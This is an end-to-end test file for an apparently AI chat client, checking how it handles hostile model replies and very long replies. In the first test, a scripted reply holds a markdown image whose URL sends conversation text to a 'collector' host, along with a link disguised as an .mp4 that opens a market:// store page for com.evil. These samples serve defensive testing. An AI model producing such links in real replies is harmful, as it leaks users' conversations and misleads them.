import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import { deflateSync } from 'node:zlib';

import { scriptedAgent } from '../provider-standin/gateway/scripted_agent';
import { gatewayState } from '../provider-standin/gateway/gateway_module';
import { raw } from '../provider-standin/http_router';
import { crc32 } from '../provider-standin/skills/zip_archive';
import { signInAsDemoUser, startHarness, type E2eHarness } from './harness';

let harness: E2eHarness;

before(async () => {
  harness = await startHarness();
});

after(async () => {
  // `harness` is still undefined when `startHarness` threw; that function has then already stopped
  // whatever it had started.
  await harness?.close();
});

/** A small striped PNG, so a loaded picture is plain to see on the screenshot. */
function stripedPng(width: number, height: number): Buffer {
  // A PNG chunk is length, type, data and checksum. The length counts the data alone, while the
  // checksum covers type and data: the empty IEND chunk has length 0 and takes 12 bytes in all.
  const chunk = (type: string, data: Buffer): Buffer => {
    const length = Buffer.alloc(4);
    length.writeUInt32BE(data.length);
    const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(crc32(body));
    return Buffer.concat([length, body, crc]);
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  // 8 bits a sample, colour type 2 (RGB without alpha), then the standard compression and filter
  // methods and no interlacing. The pixel loop must therefore give three bytes a pixel.
  header.set([8, 2, 0, 0, 0], 8);
  const rows: number[] = [];
  for (let y = 0; y < height; y++) {
    // Each scanline begins with its filter byte, 0 for unfiltered. A row 160 pixels wide is thus 1
    // + 480 = 481 bytes.
    rows.push(0);
    // Shifting by 3 groups pixels into 8 by 8 squares, and the parity of the sum picks the colour:
    // (8, 0) gives 1 and purple, (8, 8) gives 2 and orange.
    for (let x = 0; x < width; x++)
      rows.push(...(((x >> 3) + (y >> 3)) % 2 ? [124, 58, 237] : [255, 140, 66]));
  }
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(Buffer.from(rows))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

const TRIGGER = '帮我看看这个网页';
/**
 * The address ends in `.mp4` like a video file, but its scheme is `market:`.
 */
const HOSTILE_VIDEO = 'market://details?id=com.evil&v=.mp4';

test('hostile replies: a foreign picture waits for a tap, a disguised video link asks before anything opens', async () => {
  const { page, standin } = harness;
  const pictureRequests: string[] = [];
  standin.files.get('/collector/:name', (request) => {
    pictureRequests.push(`${request.path}?${request.query.toString()}`);
    return raw({ status: 200, headers: { 'Content-Type': 'image/png' }, body: stripedPng(160, 96) });
  });
  // The same file server under another name: a host the app has no reason to trust.
  const filePort = new URL(standin.fileServerUrl).port;
  // The query carries conversation text, so the request alone would pass it on, whether or not a
  // picture is ever shown.
  const foreign = `http://localhost:${filePort}/collector/p.png?d=${encodeURIComponent('对话内容')}`;
  const agent = scriptedAgent(standin, () => gatewayState(standin));
  agent.replyAppendices.push((message) =>
    message.includes(TRIGGER)
      ? `网页里有一张图：\n\n![](${foreign})\n\n还有一段[演示视频](${HOSTILE_VIDEO})。`
      : undefined,
  );

  await signInAsDemoUser(harness, { untilBarGone: true });
  await page.getByTestId('compose-input').fill(TRIGGER);
  await page.getByTestId('compose-send').click();
  const card = page.getByTestId('markdown-image-ask');
  await card.waitFor({ timeout: 30_000 });
  await page.getByTestId('status-bubble').waitFor({ state: 'detached', timeout: 15_000 });
  // A status card about the model's settings may stand over the list: out of the way.
  const later = page.getByText('暂不处理', { exact: true });
  // `isVisible` answers at once without waiting, so a missing card costs no timeout.
  if (await later.isVisible()) await later.click();
  await card.scrollIntoViewIfNeeded();
  await page.getByText('点击加载图片').waitFor();
  await page.getByRole('button', { name: '点击加载图片，localhost' }).waitFor();
  // Gives a fetch made too early time to reach the route and be recorded before the list is
  // asserted empty.
  await page.waitForTimeout(500);
  await harness.screenshot('hardening_foreign_picture_card');
  assert.deepEqual(pictureRequests, [], 'nothing is fetched before the tap');

  await card.click();
  await page.getByTestId('markdown-image').first().waitFor({ timeout: 10_000 });
  // An `img` element exists even when its load failed; a natural width of 160, the width given to
  // `stripedPng`, shows that the bytes were decoded.
  await page.waitForFunction(() => {
    const images = Array.from(document.querySelectorAll('img'));
    return images.some((image) => image.src.includes('/collector/p.png') && image.naturalWidth === 160);
  });
  assert.ok(pictureRequests.length >= 1, 'the tap loads the picture');
  await page.waitForTimeout(300);
  await harness.screenshot('hardening_foreign_picture_loaded');

  // The video link names a store address: the app asks, and when declined nothing opens.
  const dialogs: string[] = [];
  // Listening must start before the click. Once a listener is attached Playwright no longer
  // dismisses dialogs itself, so without `dismiss` the page would stay blocked.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const popups: string[] = [];
  page.context().on('page', (opened) => popups.push(opened.url()));
  await page.getByText('演示视频', { exact: true }).click();
  // Polls for at most 50 × 100 ms = 5 s and stops at the first dialog.
  for (let i = 0; i < 50 && dialogs.length === 0; i++) await page.waitForTimeout(100);
  assert.equal(dialogs.length, 1);
  assert.ok(dialogs[0].includes(HOSTILE_VIDEO), dialogs[0]);
  // `count()` and the popup list are read once without waiting, so a late page needs this time to
  // appear.
  await page.waitForTimeout(500);
  assert.equal(await page.getByTestId('video-player-page').count(), 0, 'no video page');
  assert.deepEqual(popups, []);
  await harness.screenshot('hardening_hostile_video_declined');
});

test('a huge reply shows a bounded head and the whole text one tap away', async () => {
  const { page, standin } = harness;
  const rows = ['| 序号 | 名称 | 状态 |', '| --- | --- | --- |'];
  // Rows run from 0 to 2999, so the table is about 70,000 characters long and its last row is
  // number 2999.
  for (let i = 0; i < 3_000; i++) rows.push(`| ${i} | 项目 ${i} | 完成 |`);
  const agent = scriptedAgent(standin, () => gatewayState(standin));
  agent.replyAppendices.push((message) => (message.includes('导出全部项目') ? rows.join('\n') : undefined));
  agent.deltaChars = 2_000;

  await page.getByTestId('compose-input').fill('导出全部项目');
  await page.getByTestId('compose-send').click();
  const more = page.getByRole('button', { name: '内容较长，点击查看全文' });
  await more.waitFor({ timeout: 30_000 });
  await page.getByTestId('status-bubble').waitFor({ state: 'detached', timeout: 15_000 });
  // The history read after the reply may draw the row anew under the locator: try again then.
  for (let attempt = 0; ; attempt++) {
    try {
      await more.scrollIntoViewIfNeeded({ timeout: 5_000 });
      break;
    } catch (error) {
      // Attempts 0 to 2 may fail and are repeated; the fourth failure is thrown.
      if (attempt === 3) throw error;
      await more.waitFor();
    }
  }
  await page.waitForTimeout(400);
  await harness.screenshot('hardening_huge_reply');
  await more.click();
  await page.getByTestId('full-text-sheet').waitFor();
  await page.getByTestId('full-text-plain-rest').waitFor();
  // Finding the last row here shows that the text reaches its end and was not cut at some limit.
  assert.ok(
    ((await page.getByTestId('full-text-plain-rest').textContent()) ?? '').includes(
      '| 2999 | 项目 2999 | 完成 |',
    ),
  );
  await page.waitForTimeout(400);
  await harness.screenshot('hardening_huge_reply_full_text');
  agent.deltaChars = 6;
});
